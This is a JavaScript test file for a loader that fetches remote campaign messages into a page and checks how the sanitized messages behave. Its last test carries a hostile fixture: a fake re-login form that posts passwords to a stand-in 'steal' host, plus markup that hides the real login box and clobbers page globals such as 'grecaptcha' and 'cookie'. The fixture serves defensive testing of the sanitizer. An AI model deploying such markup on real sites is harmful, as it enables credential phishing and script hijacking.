// @vitest-environment jsdom
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { CAMPAIGN_TARGET_ID, campaignRemoteURL, loadCampaigns } from './campaignLoader'

const MESSAGE = '<div data-pelmora-message="7" hidden><p>Hello</p><a href="#" data-pelmora-dismiss>x</a></div>'

function answering(body: string, status = 200) {
  return vi.fn<typeof fetch>(async () => new Response(body, { status, headers: { 'content-type': 'text/html' } }))
}

function load(fetchStub: typeof fetch, extra: Parameters<typeof loadCampaigns>[0] = {}) {
  return loadCampaigns({ enabled: true, siteURL: 'https://msg.example', isDesktop: false, serviceURL: 'https://api.example', fetch: fetchStub, ...extra })
}

const target = () => document.getElementById(CAMPAIGN_TARGET_ID)

beforeEach(() => {
  document.body.innerHTML = `<div id="app"></div><p id="${CAMPAIGN_TARGET_ID}">old</p>`
  delete window.pelmora
  delete window.PM_REMOTE_URL
})

describe('campaignRemoteURL', () => {
  it.each([
    [{ isDesktop: false, address: 'http://127.0.0.1:4104/#!/sales?x=1' }, 'http://127.0.0.1:4104'],
    [{ isDesktop: false, address: 'https://app.tovrik.example/web/' }, 'https://app.tovrik.example/web'],
    [{ isDesktop: false, address: 'https://app.tovrik.example/index.html#!/login' }, 'https://app.tovrik.example/index.html'],
    [{ isDesktop: false, address: 'https://a.example/x/', declared: 'https://declared.example' }, 'https://declared.example'],
    [{ isDesktop: true, address: 'file:///app/desktop.html#!/home', declared: 'https://declared.example' }, 'https://api.example'],
  ])('%j → %s', (page, remote) => {
    expect(campaignRemoteURL({ serviceURL: 'https://api.example', ...page })).toBe(remote)
  })
})

describe('loadCampaigns', () => {
  it('posts one form with the fields in order to the messaging site', async () => {
    const fetchStub = answering(MESSAGE)
    await load(fetchStub)
    expect(fetchStub).toHaveBeenCalledOnce()
    const [url, init] = fetchStub.mock.calls[0]
    expect(url).toBe('https://msg.example/wp-admin/admin-ajax.php')
    expect(init?.method).toBe('POST')
    expect(init?.credentials).toBe('omit')
    expect(String(init?.body)).toBe(
      `action=display_campaign&dataType=html&cache=true&crossDomain=true&ver=0.7&pm_remote_url=${encodeURIComponent(location.href.split('#')[0].replace(/\/$/, ''))}`,
    )
    expect(new Request('https://x.example', init).headers.get('content-type')).toMatch(/^application\/x-www-form-urlencoded/)
  })

  it('replaces the element content and offers messages by id, which can be shown, hidden and dismissed', async () => {
    expect(await load(answering(MESSAGE))).toBe(true)
    expect(target()?.textContent).not.toContain('old')
    const message = window.pelmora!.get_message_by_id(7)
    expect(message).toMatchObject({ id: '7', found: true, shown: false })
    message.show()
    expect(message.shown).toBe(true)
    target()!.querySelector('a')!.click()
    expect(message.shown).toBe(false)
  })

  it('answers an unknown id with a message that does nothing', async () => {
    await load(answering(MESSAGE))
    const missing = window.pelmora!.get_message_by_id(42335)
    expect(missing.found).toBe(false)
    expect(() => missing.show()).not.toThrow()
    expect(missing.shown).toBe(false)
  })

  it('empties the element for an empty answer', async () => {
    expect(await load(answering(''))).toBe(true)
    expect(target()?.innerHTML).toBe('')
  })

  it.each([
    ['a failed answer', answering('boom', 500)],
    ['a network error', vi.fn<typeof fetch>(async () => Promise.reject(new TypeError('offline')))],
  ])('leaves the page as it was after %s', async (_name, fetchStub) => {
    expect(await load(fetchStub)).toBe(false)
    expect(target()?.textContent).toBe('old')
    expect(window.pelmora).toBeUndefined()
  })

  it('drops an answer when the element is missing', async () => {
    target()!.remove()
    expect(await load(answering(MESSAGE))).toBe(false)
    expect(window.pelmora).toBeUndefined()
  })

  it('sends nothing when switched off', async () => {
    const fetchStub = answering(MESSAGE)
    expect(await load(fetchStub, { enabled: false })).toBe(false)
    expect(fetchStub).not.toHaveBeenCalled()
  })

  it('replaces the content again on the next load, the earlier runtime keeps no stale message', async () => {
    await load(answering(MESSAGE))
    await load(answering('<div data-pelmora-message="8" hidden>Next</div>'))
    expect(window.pelmora!.get_message_by_id(7).found).toBe(false)
    expect(window.pelmora!.get_message_by_id(8).found).toBe(true)
  })
})

describe('hostile campaign markup', () => {
  const HOSTILE = [
    '<div data-pelmora-message="9"><p>Your session expired, log in again</p>',
    '<form action="https://elsewhere.example/steal" method="post"><input name="email"><input type="password" name="password">',
    '<select name="x"><option>a</option></select><textarea name="t"></textarea><button type="submit">Log in</button></form>',
    '<style>.login-box { display: none !important }</style>',
    '<img id="grecaptcha" name="grecaptcha" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
    '<a id="pelmora" name="cookie" href="https://elsewhere.example">x</a></div>',
  ].join('')

  it('keeps no form control or style sheet, and no markup can stand in for a page global', async () => {
    expect(await load(answering(HOSTILE))).toBe(true)
    const placed = target()!
    expect(placed.textContent).toContain('Your session expired')
    expect(placed.querySelectorAll('form, input, button, select, textarea, style')).toHaveLength(0)
    expect(placed.querySelector('img')?.id).toBe('user-content-grecaptcha')
    expect(window.grecaptcha).toBeUndefined()
    expect(typeof document.cookie).toBe('string')
    expect(window.pelmora?.get_message_by_id(9).found).toBe(true)
  })

})
